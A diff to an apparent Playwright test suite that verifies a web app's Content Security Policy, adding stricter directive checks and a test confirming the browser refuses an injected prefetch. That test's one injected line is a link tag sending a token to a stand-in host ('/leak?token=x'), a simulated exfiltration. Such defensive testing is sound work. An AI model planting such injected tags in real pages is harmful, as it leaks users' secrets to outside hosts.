@@ -43,10 +43,12 @@ test.describe('the web page\'s own protection', () => {
     expect(scripts.get('object-src')).toEqual(["'none'"]);
     expect(scripts.get('base-uri')).toEqual(["'self'"]);
 
+    // Nothing that this policy does not name; scripts only of the app's own files.
+    expect(rest.get('default-src')).toEqual(["'none'"]);
+    expect(rest.get('script-src')).toEqual(["'self'", "'unsafe-inline'"]);
     expect(rest.get('connect-src')).toEqual(["'self'", BACKEND_URL]);
     expect(rest.get('img-src')).toEqual(["'self'", 'blob:', 'data:', BACKEND_URL]);
     expect(rest.get('style-src')).toEqual(["'self'", "'unsafe-inline'"]);
-    expect(rest.has('script-src')).toBe(false);
     await expect(page.locator('meta[name="referrer"]')).toHaveAttribute('content', 'no-referrer');
   });
 
@@ -96,6 +98,18 @@ test.describe('the web page\'s own protection', () => {
     expect(refused.some((text) => text.includes('frame-src'))).toBe(true);
     expect(refused.some((text) => text.includes('object-src'))).toBe(true);
     expect(refused.some((text) => text.includes('connect-src'))).toBe(true);
+    await close();
+  });
+
+  test('sends no prefetch that markup let in to another host', async ({ browser, backend: _ }) => {
+    const { page, refused, close } = await hostilePage(browser);
+    await page.goto('/tabs/location');
+    await expect(page.locator('ion-tab-bar')).toContainText('Home');
+    await page.evaluate(() =>
+      document.head.insertAdjacentHTML('beforeend', '<link rel="prefetch" href="http://127.0.0.2:3999/leak?token=x">'),
+    );
+    // No directive names prefetches: the default refuses them.
+    await expect.poll(() => refused.find((text) => text.includes('127.0.0.2'))).toContain("default-src 'none'");
     await close();
   });
 
